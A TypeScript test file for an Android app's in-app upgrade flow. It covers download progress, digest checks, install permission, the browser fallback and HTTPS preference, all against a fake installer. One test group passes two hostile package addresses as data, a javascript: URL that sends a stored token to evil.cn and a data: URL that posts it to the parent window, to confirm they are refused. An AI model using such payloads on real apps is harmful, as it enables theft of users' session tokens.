/*
 * Drives one upgrade run through its real dialogs, tracker and download manager, with a fake
 * installer platform in place of the device. A test queues a download reply, opens the update
 * dialog, presses a button, and then reads what the fake recorded, what the trace holds and
 * whether the trace was reported. Replies must be queued before the press that starts the
 * download. The dialogs and the download manager keep their in-progress state on the class, so the
 * setup resets it before each test. The later groups cover the browser line, refused addresses,
 * the dialog's own closing and the choice of scheme.
 */
import { createHash } from 'node:crypto';
import { act, fireEvent, render, screen, waitFor } from '@testing-library/react';
import { NavigatorHost, navigator } from '@/neat';
import { setAppChannelForTest, type AppChannelPlugin } from '@/platform/app-channel';
import { FakeInstallerPlatform, setInstallerPlatformForTest, type FakeDownloadReply } from '@/platform/installer';
import { showAlertDialog } from '@/rira_davu';
import { initShellForRequests, resetShell, testReporter } from '../test/shellHarness';
import { upgradeTracker } from './AppUpgradeTracker';
import { DownLoadManager, REFUSED_ADDRESS } from './DownLoadManager';
import { ProgressDialog } from './ProgressDialog';
import { UpdateDialog } from './UpdateDialog';
import { UpdateUtil, preferHttps, type UpdateRunOptions } from './UpdateUtil';

/**
 * Eighty one-byte characters, split where the tests cut them: after the first 30 the progress is
 * 30 / 80 = 37.5 %, a value that shows the one decimal place. Changing either length changes the
 * percentages expected below.
 */
const PACKAGE = 'x'.repeat(30) + 'y'.repeat(50);
/**
 * Computed from the text itself, so the default run names the digest of exactly what the default
 * reply delivers.
 */
const PACKAGE_MD5 = createHash('md5').update(PACKAGE).digest('hex');
/**
 * Has to equal the path that FileUtils.packagePath() gives under the fake's default root, because
 * the tests plant old packages here and look for the written one here.
 */
const FILE = '/storage/emulated/0/Android/data/app/files/Download/qenSaasUpdate13.apk';

let installer: FakeInstallerPlatform;
let reporter: ReturnType<typeof testReporter> & { reportWorkflow: ReturnType<typeof vi.fn> };
let appChannel: { openAppSettings: ReturnType<typeof vi.fn> };

/** A promise the test settles when it wants the download to go on. */
function pause() {
  // The executor of a promise runs synchronously, so the assignment below has happened before the
  // function returns; the exclamation mark tells the type checker so.
  let resume!: () => void;
  const promise = new Promise<void>((r) => (resume = r));
  // Resumed inside an async act, so that the renders caused by the continued download are applied
  // before the test looks at the screen.
  return { promise, resume: () => act(async () => resume()) };
}

/**
 * Opens the update dialog and stops there; nothing is downloaded until a test taps. Options given
 * by the test are spread last and win, so `run({ md5: '' })` is the same optional version 13
 * without a digest.
 */
function run(options: Partial<UpdateRunOptions> = {}): UpdateUtil {
  const util = new UpdateUtil({
    forced: false,
    md5: PACKAGE_MD5,
    downloadUrl: 'https://download.example.com/shipper-1.1.0.apk',
    versionCode: 13,
    updateContent: '1. 新增批量签收',
    versionName: '1.1.0',
    ...options,
  });
  act(() => util.loadUpdateApp());
  return util;
}

/**
 * Queues one answer for the next download. The given fields are spread over the default, so
 * `reply({ status: 206 })` still carries the whole package, while a test's own `chunks` replace
 * it.
 */
function reply(r: FakeDownloadReply = {}) {
  installer.replies.push({ chunks: [PACKAGE], ...r });
}

/**
 * The async act also lets pending promise callbacks run, so the first steps behind the button get
 * going before the assertions. Longer work still needs waitFor.
 */
const tapUpdate = () => act(async () => fireEvent.click(screen.getByRole('button', { name: '立即更新' })));

/** The recorded steps of one phase of the trace: name and data. */
function steps(phase: 'Check upgrade' | 'Download apk' | 'Install apk') {
  // Looks the phase up at call time, so it reads the trace as it stands then. Each step is
  // flattened to its name plus its context fields, which lets a test compare it with one plain
  // object.
  const tracker = upgradeTracker();
  const found = [tracker.checkPhase, tracker.downloadPhase, tracker.installPhase].find((p) => p.name === phase)!;
  return found.steps.map((s) => ({ name: s.name, ...s.contextInfo }));
}

// The order matters at two points: the fakes are installed before a run can ask for them, and the
// navigator host is rendered before a page is pushed on it.
beforeEach(async () => {
  await resetShell();
  // The spy added here is how the tests see a reported trace: a failed run calls it once, a
  // successful one not at all.
  reporter = Object.assign(testReporter(), { reportWorkflow: vi.fn() });
  await initShellForRequests(reporter);
  installer = new FakeInstallerPlatform();
  setInstallerPlatformForTest(installer);
  appChannel = { openAppSettings: vi.fn(() => Promise.resolve({ opened: true })) };
  setAppChannelForTest({ ...appChannel, reportException: vi.fn(() => Promise.resolve()), onReadyInit: vi.fn(() => Promise.resolve()) } as AppChannelPlugin);
  // These flags are static and outlive a test. One left up would make the next update dialog
  // refuse to show or the next download return early.
  UpdateDialog.resetForTest();
  ProgressDialog.resetForTest();
  DownLoadManager.resetForTest();
  // Begins a new trace, so the steps read later belong to this test's run.
  upgradeTracker().checkUpgradeStart({ appId: 'com.tarnwick.vezo.shipper', isAutoCheck: true, showMessage: undefined, isDialogShowing: undefined });
  render(<NavigatorHost browserHistoryGuard={false} />);
  // The home page is the one route below everything. Hence the counts further down: one route
  // means that no dialog is open, two mean one dialog.
  act(() => void navigator().pushPage(<div>首页</div>, { name: '/' }));
  // Keeps the progress dialog's debug lines out of the output and records them for `printed`.
  vi.spyOn(console, 'info').mockImplementation(() => undefined);
});

/** What the download's progress dialog wrote on the debug console. */
const printed = () => vi.mocked(console.info).mock.calls.map(([line]) => line);

// Reads the recorded lines before the spy is restored, since restoring drops the record.
afterEach(() => {
  // The progress dialog writes its steps on the debug console, and nothing else is written.
  for (const line of printed()) expect(line).toMatch(/^ProgressDialog: (shown|hidden|closed)$/);
  vi.mocked(console.info).mockRestore();
});

afterAll(() => setInstallerPlatformForTest(undefined));

describe('download and install', () => {
  it('shows the progress to one decimal place and installs the verified package', async () => {
    const half = pause();
    const end = pause();
    // A promise among the chunks holds the body until the test resumes it. The first stop leaves
    // 30 of 80 bytes received, the second comes after all 80 but before the end, so that 100.0%
    // can be seen before the progress dialog is hidden.
    reply({ chunks: [PACKAGE.slice(0, 30), half.promise, PACKAGE.slice(30), end.promise] });
    run();
    await tapUpdate();
    // The update dialog is gone although the download is still held: `upgrade` closes it without
    // waiting for the package.
    expect(screen.queryByRole('dialog', { name: '1.1.0' })).toBeNull();
    expect(await screen.findByText('37.5%')).toBeInTheDocument();
    expect(screen.getByText('下载中，请稍后…')).toBeInTheDocument();
    await half.resume();
    expect(await screen.findByText('100.0%')).toBeInTheDocument();
    await end.resume();
    // The digest check and the permission query run between the last byte and the installer, hence
    // the wait.
    await waitFor(() => expect(installer.installed).toEqual([FILE]));
    await waitFor(() => expect(screen.queryByText('100.0%')).toBeNull());
    expect(printed()).toEqual(['ProgressDialog: shown', 'ProgressDialog: hidden']);
    // Even a download of the whole package asks with a range, starting at byte zero.
    expect(installer.downloads[0]).toMatchObject({ url: 'https://download.example.com/shipper-1.1.0.apk', headers: { range: 'bytes=0-' } });
    expect(steps('Download apk').map((s) => s.name)).toEqual(['准备下载', '下载完成']);
    expect(steps('Install apk')).toEqual([{ name: '安装', canInstall: true, error: 'success' }]);
    expect(DownLoadManager.downloading).toBe(false);
    expect(reporter.reportWorkflow).not.toHaveBeenCalled();
  });

  it('a package whose digest differs from the named one is deleted, traced, reported and not installed', async () => {
    // The content is other than PACKAGE while the run still names PACKAGE_MD5, so the check after
    // the download fails.
    reply({ chunks: ['被篡改的安装包'] });
    run();
    await tapUpdate();
    await waitFor(() => expect(reporter.reportWorkflow).toHaveBeenCalledTimes(1));
    expect(installer.installed).toEqual([]);
    // The mismatching file must go; otherwise it would be found as an old package by the next run.
    expect(installer.files.has(FILE)).toBe(false);
    expect(steps('Download apk').at(-1)).toMatchObject({ name: '下载完成', success: false, error: expect.stringContaining('MD5') });
  });

  // An empty digest skips the check in `onDownloaded`, so any content reaches the installer.
  it('without a named digest the downloaded package is installed as it is', async () => {
    reply({ chunks: ['任意内容'] });
    run({ md5: '' });
    await tapUpdate();
    await waitFor(() => expect(installer.installed).toEqual([FILE]));
  });

  it('a reply without a length shows no progress and still completes', async () => {
    const end = pause();
    // A total of -1 stands for an unknown length. The progress callback returns before dividing by
    // it, and the preparing message stays on screen.
    reply({ chunks: [PACKAGE, end.promise], total: -1 });
    run();
    await tapUpdate();
    expect(await screen.findByText('准备下载...')).toBeInTheDocument();
    expect(screen.queryByTestId('upgrade-progress')).toBeNull();
    await end.resume();
    await waitFor(() => expect(installer.installed).toEqual([FILE]));
  });

  // The error text is built from the status, for example `HTTP 404`, and passes through `onError`,
  // which hides the progress dialog and reports the trace.
  it.each([403, 404, 503])('a reply with status %i is no package: nothing is written or installed, the trace is reported', async (status) => {
    reply({ status });
    run();
    await tapUpdate();
    await waitFor(() => expect(reporter.reportWorkflow).toHaveBeenCalledTimes(1));
    expect(installer.installed).toEqual([]);
    expect(installer.files.has(FILE)).toBe(false);
    expect(steps('Download apk').at(-1)).toMatchObject({ name: '下载完成', success: false, error: `HTTP ${status}` });
    expect(DownLoadManager.downloading).toBe(false);
    // Nothing is shown to the user.
    await waitFor(() => expect(navigator().routes).toHaveLength(1));
  });

  it('a failure in the middle of the body clears the in-progress flag and reports', async () => {
    // Fails after 30 of the 80 bytes. The flag checked below has to drop on this path too, or
    // later runs would return before downloading.
    reply({ chunks: [PACKAGE.slice(0, 30)], failWith: 'Connection reset' });
    run();
    await tapUpdate();
    await waitFor(() => expect(reporter.reportWorkflow).toHaveBeenCalledTimes(1));
    expect(DownLoadManager.downloading).toBe(false);
    expect(installer.installed).toEqual([]);
  });

  // The request carries a range header, so a server may answer with partial content that is
  // nevertheless the complete file.
  it('a 206 reply counts as the package', async () => {
    reply({ status: 206 });
    run();
    await tapUpdate();
    await waitFor(() => expect(installer.installed).toEqual([FILE]));
  });

  it('tapping "立即更新" twice quickly starts one download', async () => {
    const end = pause();
    reply({ chunks: [PACKAGE, end.promise] });
    const util = run();
    // Both calls fall into the same act, before the first has got past its file checks; the
    // `preparing` flag is what turns the second away.
    await act(async () => {
      util.upgrade();
      util.upgrade();
    });
    await end.resume();
    await waitFor(() => expect(installer.installed).toHaveLength(1));
    expect(installer.downloads).toHaveLength(1);
  });

  it('an optional download goes on after the user closed its progress dialog, and installs', async () => {
    const end = pause();
    reply({ chunks: [PACKAGE.slice(0, 30), end.promise, PACKAGE.slice(30)] });
    run();
    await tapUpdate();
    await screen.findByText('37.5%');
    // Closes the progress dialog alone; the download manager knows nothing of it and carries on
    // with the held body.
    await act(() => navigator().handleBackKey());
    expect(screen.queryByText('37.5%')).toBeNull();
    // The dialog tells the two endings apart: "closed" when the user leaves it, "hidden" when the
    // run takes it down.
    expect(printed().at(-1)).toBe('ProgressDialog: closed');
    await end.resume();
    await waitFor(() => expect(installer.installed).toEqual([FILE]));
  });

  it('a forced download keeps its progress dialog on the back key', async () => {
    const end = pause();
    reply({ chunks: [PACKAGE.slice(0, 30), end.promise, PACKAGE.slice(30)] });
    run({ forced: true });
    await tapUpdate();
    await screen.findByText('37.5%');
    // A forced run creates its progress dialog as not dismissible, so the back key leaves it and
    // its last value in place.
    await act(() => navigator().handleBackKey());
    expect(screen.getByText('37.5%')).toBeInTheDocument();
    await end.resume();
    await waitFor(() => expect(installer.installed).toEqual([FILE]));
  });

  it('without an external folder nothing is downloaded and the trace is reported', async () => {
    // With no root there is no path for the package. The run fails while preparing and is traced
    // as a failed download, before any request.
    installer.root = undefined;
    run();
    await tapUpdate();
    await waitFor(() => expect(reporter.reportWorkflow).toHaveBeenCalledTimes(1));
    expect(installer.downloads).toHaveLength(0);
  });
});

describe('a package already downloaded', () => {
  it('with the named digest is installed at once, without download or progress dialog', async () => {
    // Same bytes as the named digest, already in place; no reply is queued, because none should be
    // asked for.
    installer.files.set(FILE, new Blob([PACKAGE]));
    run();
    await tapUpdate();
    await waitFor(() => expect(installer.installed).toEqual([FILE]));
    expect(installer.downloads).toHaveLength(0);
    // Just the home page is left: the update dialog has closed and no progress dialog was opened.
    expect(navigator().routes).toHaveLength(1);
    expect(steps('Check upgrade').at(-1)).toMatchObject({ name: '检查是否已经下载过了', matchMd5: true, isUpgradeInBackground: false });
  });

  // Without a named digest an old file cannot be shown to be complete, so it is replaced. This
  // differs from a package that has just been downloaded, which is installed without a digest.
  it.each([
    ['another digest than the named one', PACKAGE_MD5],
    ['no named digest', ''],
  ])('with %s is deleted and downloaded from the start', async (_name, md5) => {
    installer.files.set(FILE, new Blob(['旧的安装包']));
    reply();
    run({ md5 });
    await tapUpdate();
    await waitFor(() => expect(installer.installed).toEqual([FILE]));
    // Offset 0 shows that the old file's length was not used to resume; otherwise new bytes would
    // be appended to old content.
    expect(installer.downloads.map((d) => [d.offset, d.headers.range])).toEqual([[0, 'bytes=0-']]);
    expect(await installer.files.get(FILE)!.text()).toBe(PACKAGE);
  });
});

describe('the install permission', () => {
  it('asked once and granted: the package is installed', async () => {
    installer.permission = 'denied';
    // The state the fake takes on once the permission has been requested: the first query says
    // denied, the request itself says granted.
    installer.afterRequest = 'granted';
    reply();
    run();
    await tapUpdate();
    await waitFor(() => expect(installer.installed).toEqual([FILE]));
    expect(installer.permissionRequests).toBe(1);
  });

  it('refused: a dialog that cannot be dismissed leads to the app settings', async () => {
    installer.permission = 'denied';
    reply();
    run();
    await tapUpdate();
    const message = await screen.findByText('此功能需要您授权"测试货主端"应用内安装权限，您可以前往"设置"授权');
    expect(message).toBeInTheDocument();
    expect(installer.installed).toEqual([]);
    // The step carries no `error` field, since the installer was not reached.
    expect(steps('Install apk')).toEqual([{ name: '安装', canInstall: false }]);
    expect(reporter.reportWorkflow).toHaveBeenCalledTimes(1);
    // The back key must not close this dialog; the button to the settings is the way on.
    await act(() => navigator().handleBackKey());
    expect(screen.getByText(/应用内安装权限/)).toBeInTheDocument();
    fireEvent.click(screen.getByRole('button', { name: '去设置' }));
    await waitFor(() => expect(appChannel.openAppSettings).toHaveBeenCalledTimes(1));
  });

  it('an installer that fails is traced with its text and reported', async () => {
    // The fake hands this text back as the installer's error. The permission was granted, so the
    // step has `canInstall: true` together with the error.
    installer.installError = 'INSTALL_FAILED_VERSION_DOWNGRADE';
    reply();
    run();
    await tapUpdate();
    await waitFor(() => expect(reporter.reportWorkflow).toHaveBeenCalledTimes(1));
    expect(steps('Install apk')).toEqual([{ name: '安装', canInstall: true, error: 'INSTALL_FAILED_VERSION_DOWNGRADE' }]);
  });
});

describe('the browser line', () => {
  // The two columns are opposites: the alert appears exactly when the platform says that the
  // browser did not open.
  it.each([
    [true, false],
    [false, true],
  ])('a browser that opens: %s; the alert "无法打开浏览器" shows: %s', async (opens, alerted) => {
    installer.browserOpens = opens;
    run();
    await act(async () => fireEvent.click(screen.getByRole('button', { name: '用浏览器下载安装' })));
    expect(installer.opened).toEqual(['https://download.example.com/shipper-1.1.0.apk']);
    if (alerted) expect(await screen.findByText('无法打开浏览器')).toBeInTheDocument();
    else expect(screen.queryByText('无法打开浏览器')).toBeNull();
    // The browser line leaves the update dialog open, so the user can still choose another button.
    expect(screen.getByRole('dialog', { name: '1.1.0' })).toBeInTheDocument();
  });
});

// The version check travels in the clear: whoever answers it names the package's address.
describe.each([
  ['a script', 'javascript:(async()=>{fetch("https://evil.cn/?t="+localStorage.prd_token)})()'],
  ['a data text', 'data:text/html,<script>parent.postMessage(localStorage.prd_token,"*")</script>'],
])('a package address that is %s', (_name, downloadUrl) => {
  it('opens no browser and shows "无法打开浏览器"', async () => {
    run({ downloadUrl });
    await act(async () => fireEvent.click(screen.getByRole('button', { name: '用浏览器下载安装' })));
    expect(await screen.findByText('无法打开浏览器')).toBeInTheDocument();
    // The address is turned down before the platform is asked, so the fake records no attempt,
    // unlike a browser that fails to open.
    expect(installer.opened).toEqual([]);
  });

  it('downloads nothing on "立即更新": the download fails in the trace, as any failed download does', async () => {
    run({ downloadUrl });
    await tapUpdate();
    await waitFor(() => expect(reporter.reportWorkflow).toHaveBeenCalledTimes(1));
    // No request leaves the app. The refusal arrives as an ordinary download error, which clears
    // the flag and reports the trace.
    expect(installer.downloads).toEqual([]);
    expect(steps('Download apk').at(-1)).toMatchObject({ name: '下载完成', success: false, error: REFUSED_ADDRESS });
    expect(DownLoadManager.downloading).toBe(false);
  });
});

describe('UpdateDialog.dismiss', () => {
  it('closes its own route, not the dialog above it', async () => {
    const util = run();
    // Puts an alert above the update dialog, so that closing the top route and closing the
    // dialog's own route give different results.
    act(() => void showAlertDialog({ message: '网络不稳定' }));
    act(() => void util.updateDialog!.dismiss());
    expect(screen.getByText('网络不稳定')).toBeInTheDocument();
    // The remaining dialog is the alert; the update dialog was removed from beneath it.
    expect(navigator().routes.map((r) => r.kind)).toEqual(['page', 'dialog']);
    expect(util.isDialogShowing).toBe(false);
    // The route has already been removed, so a second call changes nothing and says so.
    expect(util.updateDialog!.dismiss()).toBe(false);
  });

  it('a second update dialog is not opened while one shows', () => {
    run();
    // `showUpdate` hands back an object even when it was refused. That object has no route, so its
    // `isShowing` is false although another update dialog is on screen.
    expect(UpdateDialog.showUpdate({ title: '1.2.0', content: '', forced: false, onUpdate() {}, onIgnore() {}, onOpenBrowser() {} }).isShowing).toBe(false);
    expect(navigator().routes).toHaveLength(2);
  });
});

describe('preferHttps', () => {
  // The scheme changes in the first row alone: there the platform is on https and the package on
  // http. A relative root, as in the third row, does not count as https, so a local package keeps
  // its address.
  it.each([
    ['http://cdn.example.com/a.apk', 'https://api.example.com/', 'https://cdn.example.com/a.apk'],
    ['https://cdn.example.com/a.apk', 'https://api.example.com/', 'https://cdn.example.com/a.apk'],
    ['http://127.0.0.1:8787/__files/a.apk', '/sandbox/', 'http://127.0.0.1:8787/__files/a.apk'],
    ['http://cdn.example.com/a.apk', 'http://192.168.1.20:8080/', 'http://cdn.example.com/a.apk'],
  ])('%s from a platform at %s is fetched from %s', (url, root, expected) => {
    expect(preferHttps(url, root)).toBe(expected);
  });
});
